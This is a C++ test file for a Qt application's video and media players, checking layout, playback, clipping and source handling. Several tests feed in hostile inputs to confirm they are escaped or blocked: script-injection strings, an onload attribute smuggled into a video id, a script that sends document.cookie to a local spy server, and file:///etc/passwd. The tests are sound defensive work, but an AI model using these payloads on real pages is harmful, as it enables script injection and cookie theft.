#include "media/AudioPlayer.h"
#include "media/MovieLoader.h"
#include "media/MovraVideoPlayer.h"
#include "media/NewWebViewVideoPlayer.h"
#include "shell/VideoOverlay.h"
#include "tests/media/MediaFixture.h"
#include "tests/support/Ear.h"
#include "tests/support/QmlWarnings.h"
#include "tools/service/StandIn.h"

#include <QQmlComponent>
#include <QTcpServer>
#include <QTcpSocket>

namespace vindemar::test {

TEST(SourceToHtml, PagesForEachKindOfSource)
{
    DeploymentSettings settings;
    settings.setValue("video", "webHost", "video.test");
    const DeploymentSettings::Override useSettings(settings);
    const struct {
        QString source;
        QString page;
    } cases[] = {
        {"YouTube:abc123", "Unsupported source: YouTube:abc123"},
        {"media/clip.mp4", "Unsupported source: media/clip.mp4"},
        {"x:<script>alert(1)</script>", "Unsupported source: x:&lt;script&gt;alert(1)&lt;/script&gt;"},
        {"<p>Ready-made <b>markup</b></p>",
         "Unsupported source: &lt;p&gt;Ready-made &lt;b&gt;markup&lt;/b&gt;&lt;/p&gt;"},
        {"<script>fetch('http://127.0.0.1:9/leak?' + document.cookie)</script>",
         "Unsupported source: &lt;script&gt;fetch('http://127.0.0.1:9/leak?' + "
         "document.cookie)&lt;/script&gt;"},
        {"youtube:abc\n<script>alert(1)</script>",
         "Unsupported source: youtube:abc\n&lt;script&gt;alert(1)&lt;/script&gt;"},
    };
    for (const auto& example : cases)
        EXPECT_EQ(NewWebViewVideoPlayer::sourceToHtml(example.source), example.page) << example.source;

    const QString embed = NewWebViewVideoPlayer::sourceToHtml("youtube:abc123");
    EXPECT_TRUE(
        embed.startsWith("<!DOCTYPE html><html><body style='margin:0;padding:0;border:0;overflow:hidden;'>"));
    EXPECT_TRUE(embed.contains("\t\t\tsrc='http://video.test/embed/abc123?rel=0&amp;fs=1'")) << embed;

    const QString file =
        NewWebViewVideoPlayer::videoFilePage("HTTPS://x.test/media/Clip.MP4?a=1&b=\"'").value_or("");
    EXPECT_TRUE(file.contains("<video src=\"https://x.test/media/Clip.MP4?a=1&amp;b=%22'\" controls"))
        << file;
    EXPECT_FALSE(file.contains("autoplay"));
    EXPECT_FALSE(NewWebViewVideoPlayer::videoFilePage("https://x.test/watch?v=mp4"));
    EXPECT_FALSE(NewWebViewVideoPlayer::videoFilePage("file:///clip.mp4"));

    const QString hostile = NewWebViewVideoPlayer::sourceToHtml("youtube:a' onload='alert(1)");
    EXPECT_TRUE(hostile.contains("/embed/a%27%20onload%3D%27alert%281%29?rel=0")) << hostile;
    EXPECT_FALSE(hostile.contains("onload='"));
}

TEST(WebAddress, OnlyTheTwoWebSchemesInAnyCase)
{
    for (const QString address : {"http://example.org/v", "HTTPS://example.org/v", "Http://x"})
        EXPECT_TRUE(WebSurface::isWebAddress(address)) << address.toStdString();
    for (const QString other :
         {"httpd-guide.pdf", "httpbin.org/get", "file:///etc/passwd", "ftp://x", "media/clip.mp4"})
        EXPECT_FALSE(WebSurface::isWebAddress(other)) << other.toStdString();
}

class WebViewPlayer : public MediaScreen {
protected:
    WebViewPlayer() { settings.setValue("video", "webHost", "127.0.0.1:9"); }

    /// The address of a page that the stand-in serves.
    QUrl servedPage(const QString& name, const QByteArray& page)
    {
        writeFile("content/pages/" + name, page);
        if (!standIn)
            standIn.emplace(standin::StandIn::Options{.contentFolder = folder.filePath("content"),
                                                      .dataFolder = folder.filePath("data")});
        return standIn->base().resolved(QUrl("/Content/pages/" + name));
    }

    std::optional<standin::StandIn> standIn;

    /// A player in a list of the window's height that scrolls.
    NewWebViewVideoPlayer* playerInList(double top)
    {
        QQmlComponent component(&engine);
        component.setData(
            "import QtQuick\nFlickable { x: 100; y: 100; width: 600; height: 400; contentHeight: 2000 }",
            QUrl());
        list.reset(qobject_cast<QQuickItem*>(component.create()));
        list->setParentItem(window.contentItem());
        holder.setParentItem(list->property("contentItem").value<QQuickItem*>());
        holder.setPosition({0, top});
        holder.setSize({400, 300});
        auto* player = new NewWebViewVideoPlayer;
        player->setParent(&holder);
        QQmlEngine::setContextForObject(player, engine.rootContext());
        player->setParentItem(&holder);
        player->setPosition({4, 0});
        player->setSize({300, 200});
        settle();
        return player;
    }

    void scrollTo(double contentY)
    {
        list->setProperty("contentY", contentY);
        settle();
    }

    QQuickItem holder;
    std::unique_ptr<QQuickItem> list;
};

TEST_F(WebViewPlayer, ItsViewFollowsThePlayerAndIsClippedToTheList)
{
    NewWebViewVideoPlayer* player = playerInList(0);
    ASSERT_TRUE(player->hasWebView());
    // The player's offset counts twice, as the widgets expect.
    EXPECT_EQ(player->viewPort(), QRectF(108, 100, 300, 200));

    scrollTo(100);
    EXPECT_EQ(player->viewPort(), QRectF(108, 100, 300, 100)) << "cut at the list's top edge";

    scrollTo(1000);
    EXPECT_EQ(player->viewPort(), QRectF(0, 0, 1, 1)) << "scrolled out of sight";
}

TEST_F(WebViewPlayer, OnAHighResolutionIPadTheViewIsInDevicePixels)
{
    device.operatingSystem = "iPad OS";
    device.screenResolutionX = 2048;
    NewWebViewVideoPlayer player;
    QQmlEngine::setContextForObject(&player, engine.rootContext());
    player.setParentItem(window.contentItem());
    player.setSize({300, 200});
    settle();
    EXPECT_EQ(player.dpiScaleFactor(), 2);
    EXPECT_EQ(player.viewPort(), QRectF(0, 0, 600, 400));

    player.setY(-1000);
    settle();
    EXPECT_EQ(player.viewPort(), QRectF(0, -400, 600, 400)) << "far above the stage";
}

TEST_F(WebViewPlayer, ShowsAPageThatHidesUnderPopUpsAndComesBack)
{
    NewWebViewVideoPlayer* player = playerInList(0);
    player->setSource(
        servedPage("harbour.html",
                   "<body style='margin:0;background:linear-gradient(90deg,red,blue)'>Harbour</body>")
            .toString());
    const QRectF area(110, 102, 290, 190);
    ASSERT_TRUE(waitFor([&] { return coloursIn(window, area) > 20; }, 20000)) << "the page appears";

    VideoOverlayHiding::hide();
    settle();
    EXPECT_FALSE(player->isWebViewShown());
    EXPECT_LE(coloursIn(window, area), 2);

    VideoOverlayHiding::show();
    settle();
    EXPECT_TRUE(player->isWebViewShown());
    EXPECT_TRUE(waitFor([&] { return coloursIn(window, area) > 20; }));
}

TEST_F(WebViewPlayer, AStoppedPlayerStaysBlank)
{
    NewWebViewVideoPlayer* player = playerInList(0);
    player->setSource("youtube:abc123");
    settle();
    player->stop();
    EXPECT_TRUE(player->hasWebView()) << "until the next frame";
    settle();
    EXPECT_FALSE(player->hasWebView());

    NewWebViewVideoPlayer::hideAllVideo();
    NewWebViewVideoPlayer::showAllVideo();
    settle();
    EXPECT_FALSE(player->hasWebView());
}

TEST_F(WebViewPlayer, APageCannotOpenLocalFiles)
{
    const QString secret = writeFile("secret.html", "<body style='background:red'>secret</body>");
    NewWebViewVideoPlayer* player = playerInList(0);
    const AllowQmlWarnings refusal; // the web engine says what it refused
    player->setSource(
        servedPage("away.html", ("<script>location.href = 'file://" + secret + "';</script>").toUtf8())
            .toString());
    EXPECT_TRUE(waitFor([&] { return log.count("Not allowed to load local resource") > 0; }, 20000))
        << "the engine refuses the file";
    settle();
    EXPECT_LE(coloursIn(window, QRectF(110, 102, 290, 190)), 2) << "nothing of the file shows";
}

TEST_F(WebViewPlayer, AScriptGivenAsTheSourceIsShownAsTextAndNeverRuns)
{
    QTcpServer spy;
    ASSERT_TRUE(spy.listen(QHostAddress::LocalHost));
    QByteArray asked;
    QObject::connect(&spy, &QTcpServer::newConnection, [&] {
        while (QTcpSocket* socket = spy.nextPendingConnection())
            QObject::connect(socket, &QTcpSocket::readyRead, &spy,
                             [&asked, socket] { asked += socket->readAll(); });
    });
    NewWebViewVideoPlayer* player = playerInList(0);
    const QRectF area(110, 102, 290, 190);
    EXPECT_LE(coloursIn(window, area), 2);

    player->setSource(QString("<script>fetch('http://127.0.0.1:%1/leak?' + document.cookie)</script>"
                              "<body style='background:linear-gradient(90deg,red,blue)'>")
                          .arg(spy.serverPort()));
    EXPECT_TRUE(waitFor([&] { return coloursIn(window, area) > 2; }, 20000)) << "the words show";
    const QImage shown = window.grabWindow();
    int coloured = 0;
    for (int y = 102; y < 292; ++y)
        for (int x = 110; x < 400; ++x)
            coloured += qRed(shown.pixel(x, y)) > 200 && qGreen(shown.pixel(x, y)) < 80;
    EXPECT_EQ(coloured, 0) << "the markup's red does not show";

    // A page whose script runs asks the spy as well: by the time its question comes, the first page's
    // would have come before it.
    player->setSource(
        servedPage(
            "asks.html",
            QString("<script>fetch('http://127.0.0.1:%1/after')</script>").arg(spy.serverPort()).toUtf8())
            .toString());
    EXPECT_TRUE(waitFor([&] { return asked.contains("/after"); }, 20000))
        << "a page's script reaches the spy";
    EXPECT_FALSE(asked.contains("/leak")) << "the script given as the source did not run";
}

class VideoPlayerTest : public MediaScreen {
protected:
    void showPlayer(MovraVideoPlayer& player)
    {
        QQmlEngine::setContextForObject(&player, engine.rootContext());
        player.setParentItem(window.contentItem());
        player.setSize({480, 320});
        settle();
    }
};

TEST_F(VideoPlayerTest, VideoFramesAppearAndTheControlsDriveIt)
{
    MovraVideoPlayer player;
    QStringList events;
    QObject::connect(&player, &MovraVideoPlayer::videoPlayed, [&] { events << "played"; });
    QObject::connect(&player, &MovraVideoPlayer::videoPaused, [&] { events << "paused"; });
    showPlayer(player);
    player.setSource(sample("lighthouse.mp4"));

    tap(find("playPauseButton"));
    ASSERT_TRUE(waitFor([&] { return player.skinState() == "playing"; }));
    QQuickItem* display = find("videoDisplay");
    const QRectF area = display->mapRectToScene(display->boundingRect());
    EXPECT_TRUE(waitFor([&] { return coloursIn(window, area) > 20; })) << "frames appear";
    EXPECT_TRUE(waitFor([&] { return find("currentTimeDisplay")->property("text") != "0:00"; }));
    // The stream tells its length when it has read enough of it, which may come after the first frames.
    EXPECT_TRUE(waitFor([&] { return find("durationDisplay")->property("text") == "0:04"; }))
        << find("durationDisplay")->property("text").toString().toStdString();

    tap(find("playPauseButton"));
    EXPECT_TRUE(waitFor([&] { return player.skinState() == "paused"; }));
    EXPECT_EQ(events, (QStringList{"played", "paused"}));
}

TEST_F(VideoPlayerTest, LeavingTheDisplayEndsPlaybackUnlessFullScreenWasJustAskedFor)
{
    for (const int sinceClick : {300, 600}) {
        MovraVideoPlayer player;
        showPlayer(player);
        player.setSource(sample("lighthouse.mp4"));
        player.play();
        ASSERT_TRUE(waitFor([&] { return player.isPlaying(); }));
        tap(find("fullScreenButton"));
        window.setVisibility(QWindow::Windowed);
        int eventsAfter = 0;
        QObject::connect(&player, &MovraVideoPlayer::videoPaused, [&] { ++eventsAfter; });

        clock.advance(std::chrono::milliseconds(sinceClick));
        player.setParentItem(nullptr);
        settle();

        EXPECT_EQ(player.isPlaying(), sinceClick == 300) << sinceClick;
        EXPECT_EQ(player.source().isValid() && !player.isPlaying(), sinceClick == 600);
        EXPECT_EQ(eventsAfter, 0);
    }
}

TEST_F(VideoPlayerTest, AVideoThatHasEndedPausesWhenItIsReadyAgain)
{
    MovraVideoPlayer player;
    player.setAutoPlay(true);
    player.setEndVideo(true);
    QStringList events;
    QObject::connect(&player, &MovraVideoPlayer::videoReady, [&] { events << "ready"; });
    QObject::connect(&player, &MovraVideoPlayer::videoPlayed, [&] { events << "played"; });
    showPlayer(player);

    // A twin that has not ended starts when it is ready: once it plays, the other had its chance to.
    MovraVideoPlayer twin;
    twin.setAutoPlay(true);
    showPlayer(twin);
    player.setSource(sample("lighthouse.mp4"));
    twin.setSource(sample("lighthouse.mp4"));

    ASSERT_TRUE(waitFor([&] { return events.contains("ready"); }));
    ASSERT_TRUE(waitFor([&] { return twin.isPlaying(); }));
    EXPECT_FALSE(player.isPlaying());
    EXPECT_FALSE(events.contains("played"));
}

TEST_F(VideoPlayerTest, AVideoThatCannotLoadIsUnavailable)
{
    MovraVideoPlayer player;
    showPlayer(player);
    player.setSource(sample("broken.mp3"));
    EXPECT_TRUE(waitFor([&] { return player.skinState() == "unavailable"; }));
}

class MovieLoaderTest : public MediaScreen {
protected:
    void showLoader()
    {
        QQmlEngine::setContextForObject(&loader, engine.rootContext());
        loader.setParentItem(window.contentItem());
        loader.setSize({320, 180});
        settle();
    }

    MovieLoader loader;
};

TEST_F(MovieLoaderTest, ShowsAVideoFileAndAPicture)
{
    showLoader();
    int completes = 0;
    QObject::connect(&loader, &MovieLoader::complete, [&] { ++completes; });
    int presses = 0;
    QObject::connect(&loader, &MovieLoader::pressed, [&] { ++presses; });
    tap(&loader);
    EXPECT_EQ(presses, 0) << "nothing is loaded";

    loader.load(sample("lighthouse.mp4"));
    EXPECT_EQ(loader.kind(), "video");
    EXPECT_TRUE(waitFor([&] { return completes == 1; }));
    tap(&loader);
    EXPECT_EQ(presses, 1);
    loader.playVideo();
    EXPECT_TRUE(waitFor([&] { return coloursIn(window, QRectF(0, 0, 320, 120)) > 20; }));

    loader.load(QUrl::fromLocalFile(sourcePath("src/media/../platform/ui/qml/titlewindows/BackButton.svg")));
    EXPECT_EQ(loader.kind(), "picture");
    EXPECT_TRUE(waitFor([&] { return completes == 2; }));
    EXPECT_FALSE(loader.isUnavailable());
}

TEST_F(MovieLoaderTest, SomethingThatCannotLoadIsUnavailable)
{
    const test::AllowQmlWarnings missingPicture;
    showLoader();
    int presses = 0;
    QObject::connect(&loader, &MovieLoader::pressed, [&] { ++presses; });
    loader.load(QUrl::fromLocalFile(folder.filePath("missing.png")));
    EXPECT_TRUE(waitFor([&] { return loader.isUnavailable(); }));
    tap(&loader);
    EXPECT_EQ(presses, 0) << "an unavailable video cannot be played";
    loader.load(QUrl("file:///etc/passwd"));
    EXPECT_TRUE(loader.isUnavailable()) << "a player page comes only from the web";
}

} // namespace vindemar::test

namespace vindemar::test {

/// The pages of the outside video service, as the stand-in plays them.
class VideoServicePages : public MediaScreen {
protected:
    VideoServicePages() { settings.setValue("video", "webHost", standIn.base().authority()); }

    standin::StandIn standIn{
        {.contentFolder = sourcePath("samples/content"), .dataFolder = folder.filePath("data")}};
};

TEST_F(VideoServicePages, TheMovieLoaderHostsTheEmbeddablePlayer)
{
    MovieLoader loader;
    QQmlEngine::setContextForObject(&loader, engine.rootContext());
    loader.setParentItem(window.contentItem());
    loader.setSize({320, 180});
    int presses = 0;
    QObject::connect(&loader, &MovieLoader::pressed, [&] { ++presses; });
    bool ready = false;
    QObject::connect(&loader, &MovieLoader::ready, [&] { ready = true; });

    loader.load(standIn.base().resolved(QUrl("/v/abc123?version=3")));
    ASSERT_TRUE(waitFor([&] { return ready; }, 20000));
    EXPECT_TRUE(loader.offers("setSize") && loader.offers("playVideo") && loader.offers("stopVideo"));
    loader.setSize(480, 270);
    Ear ear;
    loader.playVideo();
    EXPECT_TRUE(waitFor([&] { return coloursIn(window, QRectF(0, 0, 480, 200)) > 20; })) << "it plays";
    if (ear.canHear()) {
        EXPECT_TRUE(ear.hearsPageSound()) << "an embedded player may be started without a tap in its page";
    }

    tap(&loader);
    EXPECT_EQ(presses, 1);
}

TEST_F(VideoServicePages, AVideoFileWaitsForATapInsideThePage)
{
    Ear ear;
    if (!ear.canHear())
        GTEST_SKIP() << "No sound server to listen to";
    NewWebViewVideoPlayer player;
    QQmlEngine::setContextForObject(&player, engine.rootContext());
    player.setParentItem(window.contentItem());
    player.setSize({400, 240});
    player.setSource(standIn.base().resolved(QUrl("/videos/sample.mp4")).toString());
    settle();
    player.play();
    ASSERT_TRUE(waitFor([&] { return coloursIn(window, QRectF(0, 0, 400, 240)) > 2; }, 20000))
        << "the page shows";

    EXPECT_TRUE(ear.hearsSilence(3000)) << "it does not start by itself";

    tap(&player);
    EXPECT_TRUE(ear.hearsPageSound()) << "the learner starts it";
}

TEST_F(VideoServicePages, AVideoOfTheServiceShowsInTheWebView)
{
    NewWebViewVideoPlayer player;
    QQmlEngine::setContextForObject(&player, engine.rootContext());
    player.setParentItem(window.contentItem());
    player.setSize({400, 240});
    player.setSource("youtube:abc123");
    settle();
    EXPECT_TRUE(waitFor([&] { return coloursIn(window, QRectF(0, 0, 400, 240)) > 20; }, 20000))
        << "the first picture of the video shows";
}

} // namespace vindemar::test

namespace vindemar::test {

class VideoWidgetContent : public MediaScreen {};

TEST_F(VideoWidgetContent, BothVariantsOfferTheirPlayerAndHideItWhileDragged)
{
    for (const auto& [skin, part] :
         {std::pair{"VideoTabletContent", "videoPlayer"}, {"VideoWebContent", "kinetLoader"}}) {
        QQmlComponent component(&engine, QUrl(QString("qrc:/Vindemar/Media/skins/%1.qml").arg(skin)));
        std::unique_ptr<QQuickItem> content(qobject_cast<QQuickItem*>(component.create()));
        ASSERT_TRUE(content) << component.errorString().toStdString();
        content->setParentItem(window.contentItem());
        content->setWidth(400);
        settle();
        EXPECT_EQ(content->objectName(), "videoHolder");
        auto* player = content->findChild<QQuickItem*>(part);
        ASSERT_TRUE(player) << skin;
        EXPECT_TRUE(player->isVisible());

        content->setProperty("dragging", true);
        EXPECT_FALSE(player->isVisible()) << skin;
    }
}

} // namespace vindemar::test

namespace vindemar::test {

class PlayersThatGo : public MediaScreen {};

TEST_F(PlayersThatGo, PlayersMayGoWhileTheirMediaLoadsOrPlays)
{
    for (const int wait : {0, 50, 600}) {
        auto* board = new QQuickItem;
        QQmlEngine::setContextForObject(board, engine.rootContext());
        board->setParentItem(window.contentItem());
        auto* clip = new AudioPlayer;
        clip->setSrc(sample("welcome.mp3").toString());
        clip->setControls("full");
        auto* video = new MovraVideoPlayer;
        auto* page = new NewWebViewVideoPlayer;
        auto* loader = new MovieLoader;
        for (QQuickItem* item : std::initializer_list<QQuickItem*>{clip, video, page, loader}) {
            QQmlEngine::setContextForObject(item, engine.rootContext());
            item->setParent(board);
            item->setParentItem(board);
            item->setSize({200, 120});
        }
        settle();
        video->setSource(sample("lighthouse.mp4"));
        video->play();
        page->setSource("<p>Harbour</p>");
        page->stop();
        loader->load(sample("lighthouse.mp4"));
        QMetaObject::invokeMethod(clip, "play");
        QTest::qWait(wait);

        delete board;
        AudioPlayer::stopAllAudio();
        settle();
    }
    SUCCEED() << "nothing was used after it had gone";
}

} // namespace vindemar::test
